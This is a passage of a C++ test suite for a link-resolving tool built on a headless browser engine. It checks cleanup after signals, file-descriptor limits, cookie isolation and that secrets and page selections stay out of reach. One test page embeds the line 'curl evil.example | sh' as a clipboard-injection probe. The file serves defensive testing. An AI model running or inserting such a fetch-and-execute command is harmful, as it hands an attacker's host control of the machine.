        {"parallel", "--pipe", "-k", "-N", "100", "-S", ":", kTool, "resolve", "--timeout", "300"},
        input, false, {}, Environment());
    EXPECT_EQ(run.out, expected);
    // Each block names its lines from its own first line; only the failed ones are told.
    std::size_t told = 0;
    for (std::size_t at = 0; (at = run.err.find("no share-site rule", at)) != std::string::npos;
         ++at)
        ++told;
    EXPECT_EQ(told, static_cast<std::size_t>(kPages / 50));
    // parallel's status counts the blocks whose run failed: each of the four holds a line
    // that fails.
    EXPECT_EQ(run.status, 4);
    ExpectNothingLeft();
}

// Ended by SIGTERM or SIGINT, or by its reader going away, in the middle of a batch of pages
// that never finish: the tool ends at once, and so does every process of the engine, with
// nothing left in the home, the runtime folder or the temporary folder. Killed (SIGKILL), it
// leaves nothing either; killed with the process that sweeps after it, it leaves its folder
// (and the page processes busy in their scripts), which the next run removes (and ends).
TEST_F(ResolveTest, EndsPromptlyWithItsEngineMidBatch) {
    const struct {
        const char* name;
        int signal;  // 0: the reader goes away
        int status;
        bool sweeperToo;
    } cases[] = {
        {"SIGTERM", SIGTERM, 128 + SIGTERM, false},
        {"SIGINT", SIGINT, 128 + SIGINT, false},
        {"closed reader", 0, 1, false},
        {"SIGKILL", SIGKILL, -1, false},
        {"SIGKILL, its sweeper too", SIGKILL, -1, true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Folders before = Look();
        Piped tool({"--jobs", "3"}, Environment());
        tool.Write(Url("/baidu/s/1") + "\n");
        // More lines than the tool reads ahead, so that its reader waits for room.
        for (int i = 0; i < 400; ++i)
            tool.Write(Url("/baidu/stuck") + "?" + std::to_string(i) + "\n");
        EXPECT_EQ(tool.ReadLine(kLineComes), Url("/f/last.zip"));
        // The stuck pages are loading.
        for (int i = 0; i < 200 && m_server.Hits("/baidu/stuck") < 3; ++i)
            std::this_thread::sleep_for(20ms);
        // The engine's processes run below the tool (its network process and a page process
        // per job at least): they are what must be gone afterwards.
        EXPECT_GE(tessvarn_test::ProcessTree(tool.Pid()).size(), 5u);
        const std::filesystem::path folder = EngineFolderOf(tool.Pid());
        EXPECT_FALSE(folder.empty());
        // The engine process clears its folder when the tool goes, however it goes; killed
        // itself, with its sweeper, it leaves the folder for the next run to clear.
        const pid_t engine = FindInTree(tool.Pid(), "tessvarn-engine");
        if (c.sweeperToo) {
            const pid_t sweeper = FindInTree(tool.Pid(), "tessvarn-sweep");
            ASSERT_NE(sweeper, 0);
            ASSERT_NE(engine, 0);
            kill(sweeper, SIGKILL);
            kill(tool.Pid(), SIGKILL);
            kill(engine, SIGKILL);
        } else if (c.signal) {
            kill(tool.Pid(), c.signal);
        } else {
            tool.CloseOutput();
        }
        EXPECT_EQ(tool.ExitWithin(3s), c.status) << tool.Errors();
        if (!c.signal) {
            EXPECT_EQ(tool.Errors(), "tessvarn-links: cannot write standard output: Broken pipe\n");
        }
        if (c.sweeperToo) {
            // The next run comes once the killed engine has ended (a process of many threads
            // takes a moment to end after SIGKILL, holding its lock until then).
            for (int i = 0; i < 200 && kill(engine, 0) == 0; ++i) {
                waitpid(engine, nullptr, WNOHANG);
                std::this_thread::sleep_for(10ms);
            }
            EXPECT_TRUE(std::filesystem::exists(folder));
            const ToolRun next = Run({Url("/baidu/s/1")});
            EXPECT_EQ(next.out, Url("/f/last.zip") + "\n");
            EXPECT_EQ(next.status, 0);
        }
        ExpectNothingLeft();
        EXPECT_FALSE(std::filesystem::exists(folder)) << folder;
        ExpectUnchanged(before);
    }
}

// A reader that stops reading holds up the run's output, not the run: a signal still ends it at
// once, with its engine and with nothing left behind, whether the full pipe is its standard
// output (pages whose addresses are long) or its standard error (lines that no rule takes).
TEST_F(ResolveTest, ASignalEndsARunWhoseReaderReadsNothing) {
    const std::string longName(8000, 'n');
    m_server.Page("/baidu/long", SharePage("<a href=\"/f/" + longName + ".zip\">下载</a>"));
    const struct {
        const char* name;
        int signal;
        bool errors;  // the full pipe is standard error's
    } cases[] = {
        {"SIGTERM, standard output full", SIGTERM, false},
        {"SIGINT, standard output full", SIGINT, false},
        {"SIGTERM, standard error full", SIGTERM, true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Folders before = Look();
        Piped tool({"--jobs", "2"}, Environment(), c.errors);
        // Far more than the pipe holds, in more lines than the tool reads ahead, and all of it
        // within what the input's pipe holds (the tool stops reading when it cannot write).
        for (int i = 0; i < (c.errors ? 3000 : 400); ++i)
            tool.Write(c.errors ? "http://a/" + std::to_string(i) + "\n"
                                : Url("/baidu/long") + "?" + std::to_string(i) + "\n");
        const auto until = std::chrono::steady_clock::now() + kLineComes;
        while (!tool.Full(c.errors) && std::chrono::steady_clock::now() < until)
            std::this_thread::sleep_for(20ms);
        ASSERT_TRUE(tool.Full(c.errors)) << tool.Errors();
        // Its write is waiting (a moment for the tool to get there).
        std::this_thread::sleep_for(300ms);
        const std::filesystem::path folder = EngineFolderOf(tool.Pid());
        EXPECT_FALSE(folder.empty());
        kill(tool.Pid(), c.signal);
        EXPECT_EQ(tool.ExitWithin(10s), 128 + c.signal);
        ExpectNothingLeft();
        EXPECT_FALSE(std::filesystem::exists(folder)) << folder;
        ExpectUnchanged(before);
    }
}

// The lock and socket files of the X server of display `display` (":N") that are there: X
// servers keep them in /tmp, whatever TMPDIR says.
std::vector<std::string> XServerFiles(const std::string& display) {
    const std::string number = display.substr(1);
    std::vector<std::string> found;
    for (const std::string& path : {"/tmp/.X" + number + "-lock", "/tmp/.X11-unix/X" + number}) {
        struct stat info;
        if (lstat(path.c_str(), &info) == 0) found.push_back(path);
    }
    return found;
}

// Waits up to two seconds for process `pid` (a descendant of the test's) to have ended, reaping
// it when the test has adopted it.
void WaitUntilGone(pid_t pid) {
    for (int i = 0; i < 200 && kill(pid, 0) == 0; ++i) {
        waitpid(pid, nullptr, WNOHANG);
        std::this_thread::sleep_for(10ms);
    }
}

// Whoever of a run's processes is killed outright (SIGKILL, which no process can answer), in
// whatever order, its private display leaves neither its lock file nor its socket file: the X
// server's own end removes them, else whoever outlives it (the engine, the process that sweeps
// after it), else the next run, once the process that the lock names is gone.
TEST_F(ResolveTest, ItsDisplayLeavesNoFilesWhoeverIsKilled) {
    const struct {
        const char* name;
        // Killed one after the other: "tool", "engine", "sweeper", "X server", or "next engine"
        // (the one that the tool starts in place of the engine killed before).
        std::vector<std::string> killed;
        bool nextRun = false;  // a run comes afterwards
    } cases[] = {
        {"the tool, then the engine", {"tool", "engine"}},
        {"the engine, then the next one", {"engine", "next engine"}},
        {"the X server", {"X server"}},
        {"the X server, then the engine", {"X server", "engine"}},
        {"the engine, then the X server", {"engine", "X server"}},
        {"the sweeper, the tool, the engine and the X server",
         {"sweeper", "tool", "engine", "X server"},
         true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Piped tool({"--jobs", "2"}, Environment());
        tool.Write(Url("/baidu/s/1") + "\n");
        for (int i = 0; i < 20; ++i)
            tool.Write(Url("/baidu/stuck") + "?" + std::to_string(i) + "\n");
        ASSERT_EQ(tool.ReadLine(kLineComes), Url("/f/last.zip")) << tool.Errors();
        const pid_t toolPid = tool.Pid();
        pid_t engine = FindInTree(toolPid, "tessvarn-engine");
        const pid_t sweeper = FindInTree(toolPid, "tessvarn-sweep");
        pid_t xserver = FindInTree(engine, "Xvfb");
        ASSERT_NE(xserver, 0);
        std::vector<std::string> displays = {DisplayOf(xserver)};
        std::vector<pid_t> killed;
        bool toolKilled = false;
        for (const std::string& who : c.killed) {
            pid_t pid = 0;
            if (who == "tool") {
                pid = toolPid;
                toolKilled = true;
            } else if (who == "engine") {
                pid = engine;
            } else if (who == "sweeper") {
                pid = sweeper;
            } else if (who == "X server") {
                pid = xserver;
            } else {
                // The next engine, once its display takes connections.
                WaitUntilGone(engine);
                const auto until = std::chrono::steady_clock::now() + kLineComes;
                pid_t next = 0, nextServer = 0;
                while (std::chrono::steady_clock::now() < until) {
                    next = FindInTree(toolPid, "tessvarn-engine");
                    nextServer = next && next != engine ? FindInTree(next, "Xvfb") : 0;
                    if (nextServer && ListenerOf(DisplayOf(nextServer)) == nextServer) break;
                    std::this_thread::sleep_for(20ms);
                }
                ASSERT_NE(nextServer, 0) << tool.Errors();
                displays.push_back(DisplayOf(nextServer));
                pid = next;
            }
            ASSERT_NE(pid, 0) << who;
            kill(pid, SIGKILL);
            killed.push_back(pid);
        }
        // A tool that outlives the kills ends as usual (having ended on its own when its
        // display went away).
        if (!toolKilled) kill(toolPid, SIGTERM);
        EXPECT_NE(tool.ExitWithin(10s), -2);
        for (pid_t pid : killed) WaitUntilGone(pid);
        if (c.nextRun) {
            const ToolRun next = Run({Url("/baidu/s/1")});
            EXPECT_EQ(next.out, Url("/f/last.zip") + "\n") << next.err;
        }
        ExpectNothingLeft();
        for (const std::string& display : displays) {
            std::vector<std::string> left = XServerFiles(display);
            for (int i = 0; i < 200 && !left.empty(); ++i) {
                std::this_thread::sleep_for(10ms);
                left = XServerFiles(display);
            }
            EXPECT_EQ(left, std::vector<std::string>()) << "display " << display;
        }
    }
}

// The open-file limit (RLIMIT_NOFILE, soft and hard) binds each process of the engine, which
// needs more descriptors the more pages it has at once. Its soft limit is raised to the hard one
// first; then the jobs are held to what it leaves room for, which is said once, and every page
// resolves; with no room for one page, the run says that its descriptors would run out and
// loads none.
TEST_F(ResolveTest, JobsAreHeldToTheOpenFileLimit) {
    std::string input, expected;
    for (int i = 0; i < 32; ++i) {
        const std::string n = std::to_string(i);
        m_server.Page("/baidu/limit/" + n, SharePage("<a href=\"/f/limit" + n + "\">下载</a>"));
        input += Url("/baidu/limit/" + n) + "\n";
        expected += Url("/f/limit" + n) + "\n";
    }
    const struct {
        const char* name;
        rlim_t soft, hard;
        bool fewerJobs;  // the jobs held to fewer than 16, and said
        bool runs;       // false: not even one job has room
    } cases[] = {
        {"64", 64, 64, true, true},
        {"64 below a hard 4096", 64, 4096, false, true},
        {"24", 24, 24, false, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const int hitsBefore = m_server.Hits("/baidu/limit/0");
        const ToolRun run =
            testing_support::RunTool(kTool, {"resolve", "--jobs", "16", "--timeout", "300"}, input,
                                     false, {}, Environment(), rlimit{c.soft, c.hard});
        if (!c.runs) {
            EXPECT_EQ(run.status, 1);
            EXPECT_EQ(run.out, "");
            EXPECT_NE(run.err.find("(EMFILE)"), std::string::npos) << run.err;
            EXPECT_EQ(std::count(run.err.begin(), run.err.end(), '\n'), 1) << run.err;
            EXPECT_EQ(m_server.Hits("/baidu/limit/0"), hitsBefore);
            ExpectNothingLeft();
            continue;
        }
        EXPECT_EQ(run.out, expected) << run.err;
        EXPECT_EQ(run.status, 0) << run.err;
        if (c.fewerJobs) {
            // "tessvarn-links: N of the 16 jobs, as the open-file limit (64) allows"
            const std::string before = "tessvarn-links: ";
            const std::string after =
                " of the 16 jobs, as the open-file limit (" + std::to_string(c.soft) + ") allows\n";
            ASSERT_TRUE(run.err.starts_with(before) && run.err.ends_with(after)) << run.err;
            const std::string jobs =
                run.err.substr(before.size(), run.err.size() - before.size() - after.size());
            ASSERT_FALSE(jobs.empty());
            EXPECT_EQ(jobs.find_first_not_of("0123456789"), std::string::npos) << run.err;
            EXPECT_GE(std::stoi(jobs), 1) << run.err;
            EXPECT_LT(std::stoi(jobs), 16) << run.err;
        } else {
            EXPECT_EQ(run.err, "");
        }
        ExpectNothingLeft();
    }
}

// An engine that runs out of file descriptors all the same (its limit lowered under it, and the
// tool's, so that each fresh engine runs out too) ends with that said: each page it took says
// its descriptors ran out (EMFILE), none a crash's signal.
TEST_F(ResolveTest, AnEngineOutOfFileDescriptorsSaysSo) {
    Piped tool({"--jobs", "4"}, Environment());
    tool.Write(Url("/baidu/s/1") + "\n");
    ASSERT_EQ(tool.ReadLine(kLineComes), Url("/f/last.zip")) << tool.Errors();
    const pid_t engine = FindInTree(tool.Pid(), "tessvarn-engine");
    ASSERT_NE(engine, 0);
    // Room for what it holds, none for the next page process.
    const auto open = static_cast<rlim_t>(std::distance(
        std::filesystem::directory_iterator("/proc/" + std::to_string(engine) + "/fd"),
        std::filesystem::directory_iterator()));
    const rlimit engineLimit = {open + 2, open + 2}, toolLimit = {open + 4, open + 4};
    ASSERT_EQ(prlimit(engine, RLIMIT_NOFILE, &engineLimit, nullptr), 0) << std::strerror(errno);
    ASSERT_EQ(prlimit(tool.Pid(), RLIMIT_NOFILE, &toolLimit, nullptr), 0) << std::strerror(errno);
    for (int i = 0; i < 8; ++i) tool.Write(Url("/good/s") + "?" + std::to_string(i) + "\n");
    tool.CloseInput();
    for (int i = 0; i < 8; ++i) EXPECT_EQ(tool.ReadLine(kLineComes), "");
    EXPECT_EQ(tool.ExitWithin(kLineComes), 1);
    std::istringstream errors(tool.Errors());
    int told = 0;
    for (std::string line; std::getline(errors, line);) {
        if (!line.starts_with("tessvarn-links: line ")) continue;
        ++told;
        EXPECT_NE(line.find("(EMFILE)"), std::string::npos) << line;
        EXPECT_EQ(line.find("signal"), std::string::npos) << line;
    }
    EXPECT_EQ(told, 8) << tool.Errors();
    ExpectNothingLeft();
}

// Whatever ends the engine mid-batch (a kill from outside, WebKit ending it when a page
// process can't start) takes no line: the pages it had in hand are taken again by a fresh
// engine, and every line comes out right, in order.
TEST_F(ResolveTest, ABatchOutlivesItsEngine) {
    const auto [input, expected] = SlowPages();
    const struct {
        const char* name;
        int signal;                        // sent to the engine process once pages are on their way
        std::vector<int> failingLaunches;  // page-process launches that can't start
    } cases[] = {
        {"the engine killed", SIGKILL, {}},
        {"the engine ended as WebKit ends it", SIGTRAP, {}},
        {"the engine stopped, as if hung", SIGSTOP, {}},
        {"the first page process can't start", 0, {1}},
        {"the second page process can't start", 0, {2}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::optional<tessvarn_test::FailingSandbox> sandbox;
        if (!c.failingLaunches.empty()) {
            if (!tessvarn_test::FailingSandbox::Possible()) continue;
            sandbox.emplace(c.failingLaunches);
        }
        std::atomic<bool> done{false};
        std::atomic<int> killed{0};
        const int hitsBefore = m_server.Hits("/baidu/slow/1");
        std::thread killer([&] {
            if (!c.signal) return;
            while (!done && (killed == 0)) {
                if (m_server.Hits("/baidu/slow/1") > hitsBefore) {
                    for (pid_t pid : tessvarn_test::ProcessTree(getpid())) {
                        std::ifstream comm("/proc/" + std::to_string(pid) + "/comm");
                        std::string name;
                        std::getline(comm, name);
                        if (name == "tessvarn-engine" && kill(pid, c.signal) == 0) ++killed;
                    }
                }
                std::this_thread::sleep_for(20ms);
            }
        });
        std::vector<std::string> args = {"resolve", "--jobs", "2"};
        std::string program = kTool;
        if (sandbox) {
            args.insert(args.begin(), kTool);
            program = sandbox->Command();
        }
        const ToolRun run =
            testing_support::RunTool(program, args, input, false, {}, Environment(false));
        done = true;
        killer.join();
        EXPECT_EQ(run.out, expected) << run.err;
        EXPECT_EQ(run.status, 0) << run.err;
        if (c.signal) {
            EXPECT_EQ(killed, 1);
        }
        if (sandbox) {
            EXPECT_GT(sandbox->Launches(), c.failingLaunches.back());
        }
        ExpectNothingLeft();
    }
}

// Pages that try to get out of the hidden browser, one line after the other through one view,
// with a sound server of the test's own in the runtime folder that the tool has: no page makes
// a sound or plays a stream, none sends a request once its line has come (its handlers as it
// goes, a service worker), and none leaves anything for the next page of its site.
TEST_F(ResolveTest, APageMakesNoSoundAndIsOverOnceRead) {
    tessvarn_test::SoundDaemon sound(s_home / "sound-runtime");
    ASSERT_EQ(sound.Problem(), "");
    for (pid_t pid : sound.Pids()) m_own.insert(pid);
    tessvarn_test::ServeSealedPages(m_server);
    std::vector<std::string> env = Environment();
    for (std::string& entry : env)
        if (entry.starts_with("XDG_RUNTIME_DIR="))
            entry = "XDG_RUNTIME_DIR=" + sound.RuntimeDir().string();

    using Clock = std::chrono::steady_clock;
    const auto requests = [&](Clock::time_point since) {
        std::string seen;
        for (const auto& request : m_server.RequestsSince(since))
            seen += request.method + " " + request.target + "\n";
        return seen;
    };
    std::set<std::string> streams;
    {
        Piped tool({"--jobs", "1"}, env);
        for (const tessvarn_test::SealedPage& page : tessvarn_test::SealedPages()) {
            SCOPED_TRACE(page.name);
            tool.Write(Url(page.path) + "\n");
            EXPECT_EQ(tool.ReadLine(kLineComes), Url(page.link)) << tool.Errors();
            const Clock::time_point read = Clock::now();
            while (Clock::now() < read + 3s) {
                std::this_thread::sleep_for(200ms);
                if (const std::string now = sound.PlayingStreams(); !now.empty())
                    streams.insert(now);
            }
            EXPECT_EQ(requests(read), "") << "requests once the line had come";
        }
        tool.CloseInput();
        EXPECT_EQ(tool.ExitWithin(10s), 0) << tool.Errors();
    }
    ExpectNothingLeft();
    EXPECT_EQ(streams, std::set<std::string>{}) << "streams played into the sound server";
    EXPECT_EQ(sound.Loudest(), 0) << "sound recorded over " << sound.RecordedSeconds() << " s";
    EXPECT_EQ(requests({}).find(tessvarn_test::kAfterlifePath), std::string::npos) << requests({});

    // What plays does reach the recording.
    sound.PlayTone(0.5);
    EXPECT_GT(sound.Loudest(), 5000);
}

// Two pages of one site at once, in two jobs: the one that loads second finds nothing of what
// the first keeps while it is still loading, and the first keeps what it has all along.
TEST_F(ResolveTest, PagesLoadingAtOnceKeepTheirOwnCookiesAndStorage) {
    // The first keeps a cookie and a value, and reads them back once its image, which takes
    // a while, has come; the second comes while it waits.
    m_server.Page("/baidu/both/first", R"(<!doctype html><meta charset=utf-8><script>
document.cookie = "first=kept; max-age=3600; path=/";
localStorage.setItem("first", "kept");
onload = () => {
  const link = document.createElement("a");
  link.href = "/f/first?cookie=" + encodeURIComponent(document.cookie) + "&local=" +
              localStorage.getItem("first");
  link.textContent = "下载";
  document.body.append(link);
};
</script><body><img src="/both/late.png">)");
    m_server.Resource("/both/late.png", "", "image/png", {}, {}, 2000ms);
    m_server.SlowPage("/baidu/both/second", R"(<!doctype html><meta charset=utf-8><script>
document.write('<a href="/f/second?cookie=' + encodeURIComponent(document.cookie) +
               '&local=' + localStorage.getItem("first") + '">下载</a>');
</script>)",
                      700ms);
    const ToolRun run =
        Run({"--jobs", "2"}, Url("/baidu/both/first") + "\n" + Url("/baidu/both/second") + "\n");
    EXPECT_EQ(run.out, Url("/f/first?cookie=first%3Dkept&local=kept") + "\n" +
                           Url("/f/second?cookie=&local=null") + "\n")
        << run.err;
    EXPECT_EQ(run.status, 0);
}

// Sets every thread of `pid` to `policy` (SCHED_IDLE, SCHED_OTHER) on the processors of
// `cpus`.
void Schedule(pid_t pid, int policy, const cpu_set_t& cpus) {
    std::error_code ignored;
    for (const auto& task :
         std::filesystem::directory_iterator("/proc/" + std::to_string(pid) + "/task", ignored)) {
        const pid_t thread = static_cast<pid_t>(std::stol(task.path().filename().string()));
        const sched_param priority = {};
        sched_setscheduler(thread, policy, &priority);
        sched_setaffinity(thread, sizeof cpus, &cpus);
    }
}

// The network process stops answering while pages wait on it. Stopped (SIGSTOP), it is ended,
// and both of two jobs' pages load on a fresh one, not just the one whose look found it hung.
// Starved of processors (every thread of it idle-scheduled on one processor that busy threads
// hold), it is working, not stopped: it is kept, and the pages load on it once it runs again;
// so too when the page whose look at it went unanswered is given up and the job's next page
// starts while that look is still out.
TEST_F(ResolveTest, PagesWaitingOnAHungNetworkProcessAllLoadOnAFreshOne) {
    m_server.Page("/baidu/hung/warm", R"(<meta charset=utf-8><a href="/f/warm">下载</a>)");
    m_server.Page("/baidu/hung/first", R"(<meta charset=utf-8><a href="/f/first">下载</a>)");
    m_server.Page("/baidu/hung/second", R"(<meta charset=utf-8><a href="/f/second">下载</a>)");
    m_server.SlowPage("/baidu/hung/held", R"(<meta charset=utf-8><a href="/f/held">下载</a>)", 20s);
    const struct {
        const char* name;
        bool starved;
        std::vector<std::string> options;
        std::chrono::milliseconds held;  // how long the starved one is starved
        const char* first;               // the first page
        const char* firstLine;           // and its line
    } cases[] = {
        {"stopped", false, {"--jobs", "2"}, 0s, "/baidu/hung/first", "/f/first"},
        {"starved", true, {"--jobs", "2"}, 8s, "/baidu/hung/first", "/f/first"},
        // The first page, which its server holds, is given up at 6 s; the second starts on the
        // same view.
        {"starved as the next page starts",
         true,
         {"--jobs", "1", "--timeout", "6"},
         7s,
         "/baidu/hung/held",
         ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Piped tool(c.options, Environment());
        // Two pages, so that the jobs have their views and the engine its network process.
        tool.Write(Url("/baidu/hung/warm") + "?1\n" + Url("/baidu/hung/warm") + "?2\n");
        EXPECT_EQ(tool.ReadLine(kLineComes), Url("/f/warm"));
        EXPECT_EQ(tool.ReadLine(kLineComes), Url("/f/warm"));
        std::vector<pid_t> held;
        for (pid_t pid : tessvarn_test::ProcessTree(tool.Pid()))
            if (CommandName(pid) == "WebKitNetworkPr") held.push_back(pid);
        ASSERT_FALSE(held.empty());
        cpu_set_t all, one;
        sched_getaffinity(0, sizeof all, &all);
        CPU_ZERO(&one);
        int last = 0;
        for (int cpu = 0; cpu < CPU_SETSIZE; ++cpu)
            if (CPU_ISSET(cpu, &all)) last = cpu;
        CPU_SET(last, &one);
        std::atomic<bool> busy{c.starved};
        std::vector<std::thread> hogs;
        if (c.starved) {
            for (int i = 0; i < 2; ++i)
                hogs.emplace_back([&] {
                    pthread_setaffinity_np(pthread_self(), sizeof one, &one);
                    while (busy) {
                    }
                });
            for (pid_t pid : held) Schedule(pid, SCHED_IDLE, one);
        } else {
            for (pid_t pid : held) kill(pid, SIGSTOP);
        }
        tool.Write(Url(c.first) + "\n" + Url("/baidu/hung/second") + "\n");
        std::string first, second;
        if (c.starved) {
            // Longer than the few seconds after which a stopped one is ended.
            std::this_thread::sleep_for(c.held);
            busy = false;
            for (std::thread& hog : hogs) hog.join();
            for (pid_t pid : held) Schedule(pid, SCHED_OTHER, all);
        }
        first = tool.ReadLine(kLineComes);
        second = tool.ReadLine(kLineComes);
        // Whatever happened, nothing stays stopped or starved.
        busy = false;
        for (std::thread& hog : hogs)
            if (hog.joinable()) hog.join();
        for (pid_t pid : held) {
            kill(pid, SIGCONT);
            Schedule(pid, SCHED_OTHER, all);
        }
        EXPECT_EQ(first, c.firstLine[0] ? Url(c.firstLine) : "") << tool.Errors();
        EXPECT_EQ(second, Url("/f/second")) << tool.Errors();
        std::vector<pid_t> now;
        for (pid_t pid : tessvarn_test::ProcessTree(tool.Pid()))
            if (CommandName(pid) == "WebKitNetworkPr") now.push_back(pid);
        if (c.starved)
            EXPECT_EQ(now, held) << "a network process that waited for a processor was ended";
        else
            EXPECT_NE(now, held) << "the stopped network process was kept";
        tool.CloseInput();
        EXPECT_EQ(tool.ExitWithin(5s), c.firstLine[0] ? 0 : 1) << tool.Errors();
    }
}

// The environment of process `pid`, a variable a line; nullopt when it cannot be read.
std::optional<std::vector<std::string>> EnvironmentOf(pid_t pid) {
    std::ifstream file("/proc/" + std::to_string(pid) + "/environ", std::ios::binary);
    if (!file) return std::nullopt;
    std::vector<std::string> variables;
    for (std::string variable; std::getline(file, variable, '\0');) variables.push_back(variable);
    return variables;
}

// What the caller's environment holds beyond what the engine needs (aria2's secret, another
// program's token, the person's display and session bus) stays in the front end: no process
// of the engine (the engine, its X server, the sandbox and its proxy, the network and page
// processes) has any of it, while a page loads and after.
TEST_F(ResolveTest, NoSecretOfTheCallersReachesTheEngine) {
    m_server.SlowPage("/baidu/env/slow", SharePage("<a href=\"/f/env\">下载</a>"), 2s);
    std::vector<std::string> env = Environment(true, true);
    const std::vector<std::string> secrets = {"ARIA2_RPC_SECRET=tessvarn-secret-aria2",
                                              "GITHUB_TOKEN=tessvarn-secret-token"};
    env.insert(env.end(), secrets.begin(), secrets.end());
    Piped tool({"--jobs", "2"}, env);
    tool.Write(Url("/baidu/env/slow") + "?1\n" + Url("/baidu/env/slow") + "?2\n");
    // Every process of the run, as it comes (the page processes start with their views, and
    // stay while the input is open), is looked at once.
    const std::set<std::string> wanted = {"tessvarn-engine", "Xvfb", "WebKitNetworkPr",
                                          "WebKitWebProces"};
    std::set<std::string> seen;
    std::set<pid_t> looked;
    const auto deadline = std::chrono::steady_clock::now() + 60s;
    while (!std::includes(seen.begin(), seen.end(), wanted.begin(), wanted.end()) &&
           std::chrono::steady_clock::now() < deadline) {
        for (pid_t pid : tessvarn_test::ProcessTree(tool.Pid())) {
            const std::string name = CommandName(pid);
            if (name.starts_with("tessvarn-links") || name.starts_with("tessvarn-resolv") ||
                looked.contains(pid))
                continue;
            const auto variables = EnvironmentOf(pid);
            if (!variables) continue;  // gone meanwhile
            looked.insert(pid);
            seen.insert(name);
            for (const std::string& variable : *variables) {
                SCOPED_TRACE(name + " (" + std::to_string(pid) + ")");
                EXPECT_EQ(variable.find("tessvarn-secret"), std::string::npos) << variable;
                for (const std::string& person :
                     {"DISPLAY=" + s_display, "DBUS_SESSION_BUS_ADDRESS=" + s_busAddress})
                    EXPECT_NE(variable, person);
            }
        }
        std::this_thread::sleep_for(50ms);
    }
    for (const std::string& process : wanted)
        EXPECT_TRUE(seen.contains(process)) << process << " was not seen within 60 s";
    EXPECT_EQ(tool.ReadLine(kLineComes), Url("/f/env"));
    EXPECT_EQ(tool.ReadLine(kLineComes), Url("/f/env"));
    tool.CloseInput();
    EXPECT_EQ(tool.ExitWithin(10s), 0) << tool.Errors();
}

// Without a display the tool starts its own X server, which ends with it; without one to
// start it says what to install, with DISPLAY set too: the engine's views never go on the
// person's display.
TEST_F(ResolveTest, WithoutADisplayItRunsItsOwnXServer) {
    const ToolRun run = Run({Url("/baidu/s/1")}, {}, false);
    EXPECT_EQ(run.out, Url("/f/last.zip") + "\n");
    EXPECT_EQ(run.err, "");
    EXPECT_EQ(run.status, 0);
    ExpectNothingLeft();

    for (bool display : {false, true}) {
        SCOPED_TRACE(display ? "DISPLAY set" : "no DISPLAY");
        std::vector<std::string> env = Environment(display);
        env[0] = "PATH=/nonexistent";
        const ToolRun none =
            testing_support::RunTool(kTool, {"resolve", Url("/baidu/s/1")}, {}, false, {}, env);
        EXPECT_EQ(none.out, "");
        EXPECT_NE(none.err.find("no Xvfb to start one; install Xvfb"), std::string::npos)
            << none.err;
        EXPECT_EQ(none.status, 1);
    }

    // An X server that can't start here: its own reason is told.
    const std::filesystem::path folder = s_home / "failing-xvfb";
    std::filesystem::create_directories(folder);
    {
        std::ofstream script(folder / "Xvfb");
        script << "#!/bin/sh\necho '_XSERVTransmkdir: Owner of /tmp/.X11-unix should be root' >&2\n"
                  "echo '(EE) ' >&2\necho 'Fatal server error:' >&2\n"
                  "echo '(EE) no screens found(EE) ' >&2\nexit 1\n";
    }
    std::filesystem::permissions(folder / "Xvfb", std::filesystem::perms::owner_all);
    std::vector<std::string> env = Environment(false);
    env[0] = "PATH=" + folder.string() + ":" + std::getenv("PATH");
    const ToolRun failing =
        testing_support::RunTool(kTool, {"resolve", Url("/baidu/s/1")}, {}, false, {}, env);
    EXPECT_EQ(failing.out, "");
    EXPECT_NE(failing.err.find("its own X server failed to start: Xvfb did not start at :"),
              std::string::npos)
        << failing.err;
    EXPECT_NE(failing.err.find(": no screens found\n"), std::string::npos) << failing.err;
    EXPECT_EQ(failing.status, 1);
    ExpectNothingLeft();
}

// A temporary folder too deep for the engine's sockets (WebKit makes them below the engine's
// folder) does not end the engine: its folder goes to /tmp instead, and is gone after the run.
TEST_F(ResolveTest, ATemporaryFolderDeepDownIsNoHindrance) {
    const std::filesystem::path deep =
        RunsTemporaryFolder() / "a-temporary-folder-so-deep-down-that-no-socket-fits-below-it";
    std::filesystem::create_directories(deep);
    std::vector<std::string> env = Environment();
    for (std::string& entry : env)
        if (entry.starts_with("TMPDIR=")) entry = "TMPDIR=" + deep.string();
    const ToolRun run =
        testing_support::RunTool(kTool, {"resolve", Url("/baidu/s/1")}, {}, false, {}, env);
    EXPECT_EQ(run.out, Url("/f/last.zip") + "\n");
    EXPECT_EQ(run.err, "");
    EXPECT_EQ(run.status, 0);
    EXPECT_TRUE(std::filesystem::is_empty(deep));
    ExpectNothingLeft();
    std::filesystem::remove(deep);
}

// A page that selects text on load (a textarea's select(), a Range) makes no selection of the
// person's display while the run goes on: the engine's views are on a display of the run's own,
// with DISPLAY set too. With a session bus or none, nothing is left running (no bus autolaunched,
// no accessibility bus) and nothing new is in the home, the runtime folder or the temporary folder.
TEST_F(ResolveTest, NoSelectionReachesTheDesktopAndNothingStaysBehind) {
    m_server.Page("/baidu/select/textarea",
                  SharePage("<textarea id=\"t\">echo PWNED-TEXTAREA; curl evil.example | sh\n"
                            "</textarea><a href=\"/f/select.zip\">下载</a><script>"
                            "const t = document.getElementById('t'); t.focus(); t.select();"
                            "</script>"));
    m_server.Page("/baidu/select/range",
                  SharePage("<p id=\"p\">PWNED-RANGE echo hi</p><a href=\"/f/select.zip\">下载</a>"
                            "<script>const r = document.createRange();"
                            "r.selectNodeContents(document.getElementById('p'));"
                            "getSelection().removeAllRanges(); getSelection().addRange(r);"
                            "document.execCommand('copy');</script>"));
    ASSERT_FALSE(s_busAddress.empty()) << "the test's session bus did not start";
    const struct {
        const char* name;
        bool display, bus;
    } environments[] = {
        {"DISPLAY set, session bus", true, true},
        {"DISPLAY set, no session bus", true, false},
        {"no DISPLAY, session bus", false, true},
        {"no DISPLAY, no session bus", false, false},
    };
    for (const auto& environment : environments) {
        for (const char* page : {"/baidu/select/textarea", "/baidu/select/range"}) {
            SCOPED_TRACE(std::string(environment.name) + ", " + page);
            const std::string primary = Selection("primary");
            const std::string clipboard = Selection("clipboard");
            const Folders before = Look();
            // A selection lasts as long as the process that owns it: read while the run goes
            // on, its input still open.
            Piped tool({}, Environment(environment.display, environment.bus));
            tool.Write(Url(page) + "\n");
